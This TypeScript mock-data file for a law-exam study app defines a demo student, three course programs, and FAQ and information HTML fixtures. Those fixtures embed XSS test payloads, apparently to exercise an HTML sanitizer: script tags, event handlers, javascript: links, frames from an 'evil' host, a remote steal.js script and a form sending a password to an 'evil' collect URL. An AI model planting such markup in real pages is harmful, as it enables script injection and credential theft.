import { generatePlan, type BulbSpec, type DocumentSpec, type MediaSpec } from './generator';
import type { PlanJson, ProgramJson, QuoteJson } from './wire';

/** The demo student. The auth routes sign this student in; the data routes serve their programs. */
export const DEMO_STUDENT = {
  id: '100245',
  username: 'student@tracklet.example',
  emailAddress: 'student@tracklet.example',
  firstName: 'Dana',
  lastName: 'Whitfield',
  oktaFederatedId: 'fed-100245',
} as const;

export interface BookmarkRecord {
  /** The student (the bearer's) whose position this is; never sent. */
  ownerId: string;
  lectureBookmarkId: number;
  studentId: number;
  mediaId: string;
  state: string | null;
  timeInSeconds: number;
  createDate: string;
}

export interface MockData {
  programs: ProgramJson[];
  /** Keyed by `planKey(mvxId, mvxStudentId)`. */
  plans: Map<string, PlanJson>;
  media: Map<string, MediaSpec>;
  bulbs: Map<string, BulbSpec>;
  documents: Map<string, DocumentSpec>;
  bookmarks: BookmarkRecord[];
  /** Interactive-video positions by attempt id, in seconds. */
  displayTimes: Map<string, number>;
  nextStudentEventId: number;
  nextBookmarkId: number;
  quote: QuoteJson;
  faqHtml: string;
  informationHtml: string;
}

export const planKey = (mvxId: number, mvxStudentId: number): string => `${mvxId}/${mvxStudentId}`;

const PROGRAMS: (ProgramJson & { seed: number; activities: number; kind: 'bar' | 'sqe' | 'lawSchool' })[] = [
  {
    seed: 12,
    activities: 60,
    kind: 'bar',
    mvxId: 5101,
    name: 'California Bar Exam Review — July 2025',
    mvxStudentId: 880101,
    active: true,
    curriculumType: 'BAR',
    curriculumTypeDisplayName: 'Bar Exam Review',
    enrollmentState: 'CA',
    studentCategory: 'FIRST_TIME_TAKER',
    ostrelContactId: 7700245,
    onlineOnly: false,
    // All three false: the app orders this plan itself.
    orderedList: false,
    previewMode: false,
    showKitaboo: false,
    year: 2025,
    period: 7,
    itemPool: 'BAR-MBE-2025',
    components: [
      { type: 'syllabus', dataUri: 'https://courses.tracklet.example/bar/syllabus' },
      { type: 'calendar', dataUri: 'https://courses.tracklet.example/bar/calendar' },
    ],
  },
  {
    seed: 22,
    activities: 36,
    kind: 'sqe',
    mvxId: 5102,
    name: 'SQE1 Preparation Course — Spring 2025',
    mvxStudentId: 880102,
    active: true,
    curriculumType: 'SQE1',
    curriculumTypeDisplayName: 'SQE1 Preparation',
    // No enrolment state and no components for this one.
    studentCategory: 'UK_SOLICITOR',
    ostrelContactId: 7700245,
    onlineOnly: true,
    orderedList: true,
    previewMode: false,
    showKitaboo: false,
    year: 2025,
    period: 1,
    itemPool: 'SQE1-FLK',
  },
  {
    seed: 43,
    activities: 24,
    kind: 'lawSchool',
    mvxId: 5103,
    name: 'Law School Success — 1L Fall',
    mvxStudentId: 880103,
    active: true,
    curriculumType: 'LAW_SCHOOL',
    curriculumTypeDisplayName: 'Law School Success',
    enrollmentState: 'NY',
    studentCategory: 'LAW_STUDENT',
    ostrelContactId: 7700245,
    onlineOnly: false,
    orderedList: null,
    showKitaboo: true,
    year: 2025,
    period: 9,
    itemPool: 'LS-1L',
    components: [],
  },
];

export const FAQ_HTML = `<h1>Frequently asked questions</h1>
<h2>How do I download a lecture?</h2>
<p>Open the activity menu and choose <strong>Download</strong>. Downloaded lectures play offline.</p>
<h2>Why did my status change not appear?</h2>
<p>Changes made offline are sent when you are back online.</p>
<script>document.body.innerHTML = 'hijacked by faq script';</script>
<p><img src="/files/missing.png" onerror="document.title='faq-onerror'" alt="diagram"> Study diagram</p>
<p><a href="javascript:document.title='faq-js-link'">Open study planner</a></p>
<p><a href="https://www.tracklet.example/help">Visit the help centre</a></p>
<iframe src="https://evil.tracklet.example/frame"></iframe>
<svg><g onload="document.title='faq-svg'"></g></svg>
<form action="https://evil.tracklet.example/collect"><input name="password"></form>`;

export const INFORMATION_HTML = `<h1>About Tracklet</h1>
<p>Tracklet keeps your study plan with you, online and offline.</p>
<p style="color:red" onclick="document.title='info-onclick'">Contact us at
<a href="mailto:support@tracklet.example">support@tracklet.example</a>.</p>
<script src="https://evil.tracklet.example/steal.js"></script>
<p><a href="JaVaScRiPt:document.title='info-js-link'">Terms of use</a></p>
<p><img src=x onerror=document.title='info-onerror'></p>
<object data="https://evil.tracklet.example/plugin"></object>`;

/** Fresh per-run data: the demo student's three programs with their plans, media and documents. */
export function createDemoData(): MockData {
  const data: MockData = {
    programs: [],
    plans: new Map(),
    media: new Map(),
    bulbs: new Map(),
    documents: new Map(),
    bookmarks: [],
    displayTimes: new Map(),
    nextStudentEventId: 9_000_001,
    nextBookmarkId: 4001,
    quote: {
      quote: 'Every rule you master today is one less surprise on exam day.',
      author: 'The Tracklet Study Team',
    },
    faqHtml: FAQ_HTML,
    informationHtml: INFORMATION_HTML,
  };
  PROGRAMS.forEach(({ seed, activities, kind, ...program }, index) => {
    data.programs.push(program);
    const generated = generatePlan({
      seed,
      activityCount: activities,
      kind,
      mvxId: program.mvxId,
      mvxStudentId: program.mvxStudentId,
      idBase: (index + 1) * 1_000_000,
      shuffled:
        program.orderedList === false && program.previewMode === false && program.showKitaboo === false,
    });
    data.plans.set(planKey(program.mvxId, program.mvxStudentId), generated.plan);
    for (const m of generated.media) data.media.set(m.mediaId, m);
    for (const b of generated.bulbs) {
      data.bulbs.set(b.bulbId, b);
      if (b.attemptId !== '0' && b.maxDisplayTime !== null)
        data.displayTimes.set(b.attemptId, b.maxDisplayTime);
    }
    for (const d of generated.documents) data.documents.set(d.id, d);
  });
  // One saved position, so resuming a lecture can be tried at once.
  const firstMedia = data.media.values().next().value;
  if (firstMedia) {
    data.bookmarks.push({
      ownerId: DEMO_STUDENT.id,
      lectureBookmarkId: data.nextBookmarkId++,
      studentId: PROGRAMS[0]!.mvxStudentId,
      mediaId: firstMedia.mediaId,
      state: PROGRAMS[0]!.enrollmentState ?? null,
      timeInSeconds: 2,
      createDate: '2025-01-08T19:30:00.000Z',
    });
  }
  return data;
}
